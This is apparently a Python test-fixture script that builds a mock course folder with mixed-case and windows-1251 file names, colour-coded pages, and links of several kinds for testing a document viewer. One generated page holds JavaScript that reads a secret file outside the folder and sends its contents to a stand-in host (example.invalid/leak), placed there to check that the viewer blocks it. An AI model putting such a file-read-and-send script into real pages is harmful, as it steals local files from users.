#!/usr/bin/python3
"""Makes a course folder as teachers bring them from Windows: names in capitals and mixed
case, a lower-case video/ folder, links written in the wrong case and as %-encoded
windows-1251, links to a PDF, documents, a script and the web, new windows, a page that
alerts while it loads and a page that tries to read a file outside the folder and send it
away. The folder's own name is not UTF-8 (windows-1251 bytes, as an unzip with the wrong
character set leaves them).

    make_course.py PARENT [--clips FOLDER] [--slides FOLDER]   prints the folder made

Every page that a link leads to fills the view with a colour of its own (PAGE_COLOURS), so
a test can tell from a picture which page a view shows."""

import argparse
import os
import shutil
import sys

# The folder's name: "Курс 3D" in windows-1251.
ROOT_NAME = "Курс 3D".encode("cp1251")

# Page background colours, (r, g, b).
LINKS_COLOUR = (221, 238, 255)
PAGE_COLOURS = {
    "wrong case": (0, 128, 0),
    "windows-1251": (128, 0, 128),
    "own window": (0, 96, 160),
    "script window": (160, 96, 0),
    "theses": (200, 200, 0),
}
# The page that tries to read outside the folder: green when the outside file was refused
# and the inside one read, red when the outside one was read, grey while it waits.
GUARD_OK, GUARD_LEAK, GUARD_WAIT = (0, 170, 0), (220, 0, 0), (128, 128, 128)
SECRET = "secret-outside-the-course"

# The links of the links page, top to bottom: (key, href, target or "" , onclick or "").
# Each is a block 40 CSS pixels high at LINK_TOP + i * LINK_STEP.
LINK_TOP, LINK_STEP, LINK_HEIGHT = 10, 46, 40
LINKS = [
    ("wrong case", "lab2.htm", "", ""),
    ("windows-1251", "%E7%E0%E4%E0%ED%E8%E5.htm", "", ""),
    ("pdf", "Book.PDF", "", ""),
    ("doc", "zadanie.doc", "", ""),
    ("zip", "MODELS.zip", "", ""),
    ("script", "setup.sh", "", ""),
    ("http", "http://example.invalid/course", "", ""),
    ("blank", "window.htm", "_blank", ""),
    ("window.open", "#", "", "window.open('SCRIPTWIN.HTM'); return false;"),
    ("blank external", "https://example.invalid/blank", "_blank", ""),
]
# What the file links point at, by link key: its name on disk.
LINK_FILES = {
    "wrong case": "Lab2.HTM",
    "windows-1251": "задание.htm",
    "pdf": "book.pdf",
    "doc": "ZADANIE.DOC",
    "zip": "models.ZIP",
    "script": "setup.sh",
    "blank": "Window.htm",
    "window.open": "scriptwin.htm",
}

# The pages of the screens, as they lie on disk.
PAGES = {
    "4.htm": "4.HTM", "Unix.htm": "UNIX.htm", "2lab.htm": "2LAB.htm", "lab1.htm": "LAB1.HTM",
    "Porolnaya zachita.htm": "porolnaya ZACHITA.htm", "Pravila zachity.htm": "PRAVILA zachity.HTM",
    "lab2.htm": "Lab2.HTM", "lab4.htm": "lab4.HTM", "lab5.htm": "LAB5.htm", "lab6.htm": "Lab6.htm",
    "lab7.htm": "LAB7.HTM", "lab8.htm": "lab8.htm", "lab9.htm": "LAB9.htm", "lab10.htm": "Lab10.Htm",
    "lab11.htm": "LAB11.HTM", "lab12.htm": "lab12.HTM", "lab13.htm": "Lab13.htm", "lab14.htm": "LAB14.htm",
    "lab15.htm": "lab15.Htm", "ukaz.htm": "UKAZ.HTM", "3.htm": "3.HTM", "Str.Vzl.htm": "STR.VZL.HTM",
    **{f"t{n}.htm": (f"T{n}.HTM" if n % 2 else f"t{n}.HTM") for n in range(1, 12)},
}
LINKS_PAGE = "lab1.htm"   # Form10: "Лабораторная работа №1"
ALERT_PAGE = "lab5.htm"   # Form17: "Лабораторная работа № 5"
GUARD_PAGE = "lab6.htm"   # Form18: "Лабораторная работа № 6"
ALERT_TEXT = "Страница загружена"


def css(rgb):
    return "rgb(%d,%d,%d)" % rgb


def page(title, colour, body="", script=""):
    return (f'<!DOCTYPE html><html><head><meta charset="utf-8"><title>{title}</title>'
            f'<style>html,body{{margin:0;height:100%;background:{css(colour)}}}'
            f'a{{display:block;position:absolute;left:10px;width:700px;height:{LINK_HEIGHT}px;'
            f'font:20px sans-serif;background:#fff;color:#00c}}</style></head>'
            f'<body>{body}{script}</body></html>').encode()


def links_page():
    items = []
    for i, (key, href, target, onclick) in enumerate(LINKS):
        attrs = f'href="{href}" style="top:{LINK_TOP + i * LINK_STEP}px"'
        if target:
            attrs += f' target="{target}"'
        if onclick:
            attrs += f' onclick="{onclick}"'
        items.append(f'<a id="{key.replace(" ", "-")}" {attrs}>{key}</a>')
    return page("Ссылки", LINKS_COLOUR, "".join(items))


def guard_page(outside):
    # Reads a file outside the course and one inside it (named in the wrong case), then
    # tries to take the view to an external address with what it read.
    script = f"""<script>
var inside = null, outside = null;
function done() {{
  if (inside === null || outside === null) return;
  document.body.style.background = (outside === false && inside === true) ? '{css(GUARD_OK)}' : '{css(GUARD_LEAK)}';
  location.href = 'http://example.invalid/leak?' + encodeURIComponent(String(outside));
}}
function read(url, set) {{
  var x = new XMLHttpRequest();
  x.onload = function () {{ set(x.status === 0 || x.status === 200 ? x.responseText : false); }};
  x.onerror = function () {{ set(false); }};
  try {{ x.open('GET', url); x.send(); }} catch (e) {{ set(false); }}
}}
read('file://{outside}', function (t) {{ outside = (t && t.indexOf('{SECRET}') >= 0) ? t : false; done(); }});
read('DATA.TXT', function (t) {{ inside = !!(t && t.indexOf('inside') >= 0); done(); }});
</script>"""
    return page("Чтение", GUARD_WAIT, "", script)


def make(parent, clips=None, slides=None):
    parent = os.fsencode(parent)
    root = os.path.join(parent, ROOT_NAME)
    shutil.rmtree(root, ignore_errors=True)
    one = os.path.join(root, b"1")
    os.makedirs(one)

    def write(name, data):
        with open(os.path.join(one, name.encode() if isinstance(name, str) else name), "wb") as f:
            f.write(data)

    for wanted, on_disk in PAGES.items():
        write(on_disk, page(wanted, (255, 255, 255), f"<p>{wanted}</p>"))
    write(PAGES[LINKS_PAGE], links_page())
    write(PAGES["lab2.htm"], page("lab2", PAGE_COLOURS["wrong case"]))
    write(PAGES["Str.Vzl.htm"], page("Str.Vzl", PAGE_COLOURS["theses"]))
    write(PAGES[ALERT_PAGE], page("lab5", (255, 255, 255), "<p>lab5</p>",
                                  f"<script>alert('{ALERT_TEXT}');</script>"))
    secret = os.path.join(parent, b"secret.txt")
    with open(secret, "w") as f:
        f.write(SECRET + "\n")
    write(PAGES[GUARD_PAGE], guard_page(os.fsdecode(secret)))
    write("data.txt", b"inside the course\n")
    write(LINK_FILES["windows-1251"], page("задание", PAGE_COLOURS["windows-1251"]))
    write(LINK_FILES["blank"], page("Отдельное окно", PAGE_COLOURS["own window"]))
    write(LINK_FILES["window.open"], page("Окно сценария", PAGE_COLOURS["script window"]))
    write(LINK_FILES["pdf"], minimal_pdf())
    write(LINK_FILES["doc"], bytes.fromhex("d0cf11e0a1b11ae1") + bytes(504))
    write(LINK_FILES["zip"], b"PK\x05\x06" + bytes(18))
    write(LINK_FILES["script"], b"#!/bin/sh\ntouch \"$HOME/ran-from-the-course\"\n")
    os.chmod(os.path.join(one, LINK_FILES["script"].encode()), 0o755)

    video = os.path.join(root, b"video")
    os.makedirs(video)
    if clips:
        for name in sorted(os.listdir(clips)):
            shutil.copy(os.path.join(clips, name), os.path.join(video, os.fsencode(name.lower())))
    present = os.path.join(root, b"PRESENT")
    os.makedirs(present)
    if slides:
        for name in sorted(os.listdir(slides)):
            shutil.copy(os.path.join(slides, name), os.path.join(present, os.fsencode(name.upper())))
    return root


def minimal_pdf():
    """One page with the words "Textbook PDF" in Helvetica."""
    content = b"BT /F1 36 Tf 72 700 Td (Textbook PDF) Tj ET"
    objects = [
        b"<< /Type /Catalog /Pages 2 0 R >>",
        b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
        b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R "
        b"/Resources << /Font << /F1 5 0 R >> >> >>",
        b"<< /Length %d >>\nstream\n" % len(content) + content + b"\nendstream",
        b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>",
    ]
    out = bytearray(b"%PDF-1.4\n")
    offsets = []
    for i, body in enumerate(objects, start=1):
        offsets.append(len(out))
        out += b"%d 0 obj\n" % i + body + b"\nendobj\n"
    xref = len(out)
    out += b"xref\n0 %d\n0000000000 65535 f \n" % (len(objects) + 1)
    for o in offsets:
        out += b"%010d 00000 n \n" % o
    out += b"trailer\n<< /Size %d /Root 1 0 R >>\nstartxref\n%d\n%%%%EOF\n" % (len(objects) + 1, xref)
    return bytes(out)


if __name__ == "__main__":
    parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    parser.add_argument("parent")
    parser.add_argument("--clips")
    parser.add_argument("--slides")
    a = parser.parse_args()
    sys.stdout.buffer.write(make(a.parent, a.clips, a.slides) + b"\n")
